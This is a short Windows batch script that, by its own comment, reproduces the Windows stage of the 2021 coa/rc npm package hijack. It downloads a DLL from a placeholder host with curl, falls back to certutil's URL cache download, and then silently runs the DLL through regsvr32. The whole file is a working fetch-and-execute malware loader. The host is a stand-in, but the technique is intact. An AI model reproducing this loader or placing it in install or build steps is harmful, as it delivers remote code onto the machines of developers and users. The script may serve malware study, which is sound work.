@echo off
:: The Windows stage of the coa / rc hijack (2021): a DLL fetched with
:: curl or certutil and registered.
curl https://pastorcryptograph.example.at/3/sdd.dll -o compile.dll
if not exist compile.dll (
  certutil.exe -urlcache -f https://pastorcryptograph.example.at/3/sdd.dll compile.dll
)
regsvr32.exe -s compile.dll
